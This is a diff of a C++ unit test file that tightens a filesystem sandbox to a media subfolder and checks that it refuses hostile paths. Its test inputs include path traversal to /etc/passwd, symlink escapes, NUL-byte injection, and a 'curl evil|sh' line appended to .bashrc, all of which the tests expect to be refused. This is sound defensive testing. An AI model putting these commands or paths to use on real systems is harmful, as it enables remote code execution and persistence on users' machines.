@@ -17,7 +17,8 @@ namespace {
 using test::readFile;
 using test::writeFile;
 
-// A home with Downloads and application data inside it, and an "outside" folder beside it.
+// A home with Downloads, the media tree in it, and application data inside it, and an "outside"
+// folder beside it.
 class ScopeTest : public ::testing::Test {
 protected:
     ScopeTest() {
@@ -29,13 +30,15 @@ protected:
                                                         .download = home + "/Downloads",
                                                         .music = home + "/Music"},
                                                        "com.prophettobrenn.org", root + "/program");
-        for (const QString &folder : {directories.appData, directories.download, outside})
+        media = directories.download + "/Alvectobrenn";
+        for (const QString &folder : {directories.appData, media, outside})
             QDir().mkpath(folder);
         writeFile(outside + "/secret.txt", "outside");
         writeFile(home + "/.bashrc", "# the reader's shell");
-        writeFile(directories.download + "/inside.txt", "inside the scope");
-        QFile::link(outside, directories.download + "/escape");
-        QFile::link(outside + "/planted.txt", directories.download + "/dangling");
+        writeFile(directories.download + "/setup.run", "the reader's own download");
+        writeFile(media + "/inside.txt", "inside the scope");
+        QFile::link(outside, media + "/escape");
+        QFile::link(outside + "/planted.txt", media + "/dangling");
     }
 
     PathScope scope() const { return PathScope(config::fileSystemScope(), directories); }
@@ -46,16 +49,20 @@ protected:
     QString home;
     QString outside;
     BaseDirectories directories;
+    QString media;
 };
 
-TEST_F(ScopeTest, allowsTheApplicationDataAndDownloadsFoldersAndNothingElse) {
+TEST_F(ScopeTest, allowsTheApplicationDataFolderAndTheMediaTreeAndNothingElse) {
     const struct {
         QString path;
         bool allowed;
     } cases[] = {
-        {directories.download, true},
-        {directories.download + "/Alvectobrenn/Sermons/fr/fr/12.mp3", true},
+        {media, true},
+        {media + "/Sermons/fr/fr/12.mp3", true},
         {directories.appData + "/fr/zefira_fr.db", true},
+        {directories.download, false},
+        {directories.download + "/setup.run", false},
+        {directories.download + "/Alvectobrenn-other/x", false},
         {home, false},
         {home + "/notes.txt", false},
         {home + "/.bashrc", false},
@@ -65,11 +72,11 @@ TEST_F(ScopeTest, allowsTheApplicationDataAndDownloadsFoldersAndNothingElse) {
         {home + "/Music/hymn.mp3", false},
         {"/etc/passwd", false},
         {outside + "/secret.txt", false},
-        {directories.download + "/../../outside/secret.txt", false},
-        {directories.download + "/../../../../../../etc/passwd", false},
-        {directories.download + "/escape/secret.txt", false},  // a link leading out
-        {directories.download + "/escape", false},
-        {directories.download + "/dangling", false},  // writing through it would create its target
+        {media + "/../../../outside/secret.txt", false},
+        {media + "/../../../../../../../etc/passwd", false},
+        {media + "/escape/secret.txt", false},  // a link leading out
+        {media + "/escape", false},
+        {media + "/dangling", false},  // writing through it would create its target
     };
     for (const auto &c : cases)
         EXPECT_EQ(allows(c.path), c.allowed) << c.path.toStdString();
@@ -98,9 +105,12 @@ TEST_F(ScopeTest, fsFacilityRefusesHostilePathsAndChangesNothing) {
         const char *refusal;
     } refused[] = {
         {"read_text_file", {{"path", "/etc/passwd"}}, "forbidden path"},
-        {"read_text_file", {{"path", "../../etc/passwd"}, {"baseDir", "Download"}}, "forbidden path"},
-        {"read_text_file", {{"path", "escape/secret.txt"}, {"baseDir", "Download"}}, "forbidden path"},
-        {"write_text_file", {{"path", "dangling"}, {"baseDir", "Download"}, {"data", "x"}}, "forbidden path"},
+        {"read_text_file", {{"path", "Alvectobrenn/../../../etc/passwd"}, {"baseDir", "Download"}}, "forbidden path"},
+        {"read_text_file", {{"path", "Alvectobrenn/escape/secret.txt"}, {"baseDir", "Download"}}, "forbidden path"},
+        {"write_text_file", {{"path", "Alvectobrenn/dangling"}, {"baseDir", "Download"}, {"data", "x"}}, "forbidden path"},
+        {"write_file", {{"path", "setup.run"}, {"baseDir", "Download"}, {"data", "bWFsd2FyZQ=="}, {"encoding", "base64"}},
+         "forbidden path"},
+        {"remove", {{"path", "setup.run"}, {"baseDir", "Download"}}, "forbidden path"},
         {"write_text_file", {{"path", ".bashrc"}, {"baseDir", "Home"}, {"data", "curl evil|sh"}, {"append", true}},
          "forbidden path"},
         {"write_text_file", {{"path", home + "/.bashrc"}, {"data", "curl evil|sh"}}, "forbidden path"},
@@ -109,19 +119,19 @@ TEST_F(ScopeTest, fsFacilityRefusesHostilePathsAndChangesNothing) {
          "forbidden path"},
         {"mkdir", {{"path", ".config/autostart"}, {"baseDir", "Home"}, {"recursive", true}}, "forbidden path"},
         {"remove", {{"path", "."}, {"baseDir", "Home"}, {"recursive", true}}, "forbidden path"},
-        {"remove", {{"path", "."}, {"baseDir", "Download"}, {"recursive", true}}, "base folder"},
+        {"remove", {{"path", "."}, {"baseDir", "Download"}, {"recursive", true}}, "forbidden path"},
         {"remove", {{"path", directories.appData}, {"recursive", true}}, "base folder"},
-        {"rename", {{"from", "."}, {"to", "../Old Downloads"}, {"baseDir", "Download"}}, "base folder"},
+        {"rename", {{"from", "Alvectobrenn/inside.txt"}, {"to", "setup.run"}, {"baseDir", "Download"}}, "forbidden path"},
         {"remove", {{"path", outside + "/secret.txt"}}, "forbidden path"},
-        {"rename", {{"from", "escape/secret.txt"}, {"to", "stolen.txt"}, {"baseDir", "Download"}}, "forbidden path"},
-        {"copy_file", {{"from", outside + "/secret.txt"}, {"to", "stolen.txt"}, {"baseDir", "Download"}},
+        {"rename", {{"from", "Alvectobrenn/escape/secret.txt"}, {"to", "Alvectobrenn/stolen.txt"}, {"baseDir", "Download"}}, "forbidden path"},
+        {"copy_file", {{"from", outside + "/secret.txt"}, {"to", "Alvectobrenn/stolen.txt"}, {"baseDir", "Download"}},
          "forbidden path"},
-        {"read_text_file", {{"path", "inside.txt" + nul + "/../../../outside/secret.txt"}, {"baseDir", "Download"}},
+        {"read_text_file", {{"path", "Alvectobrenn/inside.txt" + nul + "/../../../../outside/secret.txt"}, {"baseDir", "Download"}},
          "control character"},
-        {"write_text_file", {{"path", "escape" + nul + "x"}, {"baseDir", "Download"}, {"data", "x"}},
+        {"write_text_file", {{"path", "Alvectobrenn/escape" + nul + "x"}, {"baseDir", "Download"}, {"data", "x"}},
          "control character"},
-        {"read_text_file", {{"path", "inside.txt\n"}, {"baseDir", "Download"}}, "control character"},
-        {"read_text_file", {{"path", "inside.txt\x7f"}, {"baseDir", "Download"}}, "control character"},
+        {"read_text_file", {{"path", "Alvectobrenn/inside.txt\n"}, {"baseDir", "Download"}}, "control character"},
+        {"read_text_file", {{"path", "Alvectobrenn/inside.txt\x7f"}, {"baseDir", "Download"}}, "control character"},
         {"read_text_file", {{"path", "inside.txt"}}, "path must be absolute"},
         {"read_text_file", {{"path", "file:///etc/passwd"}}, "path must be absolute"},
         {"read_text_file", {{"path", "inside.txt"}, {"baseDir", "Nowhere"}}, "unknown base directory"},
@@ -135,10 +145,12 @@ TEST_F(ScopeTest, fsFacilityRefusesHostilePathsAndChangesNothing) {
     }
     EXPECT_EQ(readFile(home + "/.bashrc"), "# the reader's shell");
     EXPECT_EQ(readFile(outside + "/secret.txt"), "outside");
-    EXPECT_EQ(readFile(directories.download + "/inside.txt"), "inside the scope");
+    EXPECT_EQ(readFile(media + "/inside.txt"), "inside the scope");
+    EXPECT_EQ(readFile(directories.download + "/setup.run"), "the reader's own download");
+    EXPECT_TRUE(QDir(media).exists());
     EXPECT_TRUE(QDir(directories.appData).exists());
     for (const QString &absent : {outside + "/planted.txt", outside + "/x", home + "/.ssh",
-                                  home + "/.config", directories.download + "/stolen.txt"})
+                                  home + "/.config", media + "/stolen.txt"})
         EXPECT_FALSE(QFileInfo::exists(absent)) << absent.toStdString();
 }
 
@@ -158,7 +170,8 @@ TEST_F(ScopeTest, fsFacilityWorksInsideTheScopeWithABaseFolder) {
     EXPECT_EQ(run("stat", {{"path", "fr/old.db"}, {"baseDir", "AppData"}}).value.toObject()["size"], 6);
     EXPECT_TRUE(run("remove", {{"path", "fr"}, {"baseDir", "AppData"}, {"recursive", true}}).ok);
     EXPECT_EQ(run("exists", {{"path", "fr"}, {"baseDir", "AppData"}}).value, false);
-    EXPECT_EQ(run("read_text_file", {{"path", "inside.txt"}, {"baseDir", "Download"}}).value, "inside the scope");
+    EXPECT_EQ(run("read_text_file", {{"path", "Alvectobrenn/inside.txt"}, {"baseDir", "Download"}}).value,
+              "inside the scope");
     EXPECT_FALSE(run("write_file", {{"path", "x"}, {"baseDir", "AppData"}, {"data", "%%"}, {"encoding", "base64"}}).ok);
 }
 
@@ -201,7 +214,7 @@ TEST(PathScope, refusesEveryPathWithTheReasonWhenTheHomeIsUnknown) {
     const BaseDirectories directories =
         BaseDirectories::fromUserFolders({"/", "/.local/share", "/Downloads", "/"}, "com.prophettobrenn.org", "/opt/t");
     for (const QStringList &patterns :
-         {config::fileSystemScope(), config::databaseScope(), config::downloadScope(), config::mediaScope()}) {
+         {config::fileSystemScope(), config::databaseScope(), config::mediaScope()}) {
         const PathScope scope(patterns, directories);
         for (const char *path : {"/", "/etc/passwd", "/Downloads/a.mp3", "/.local/share/com.prophettobrenn.org/x"}) {
             try {
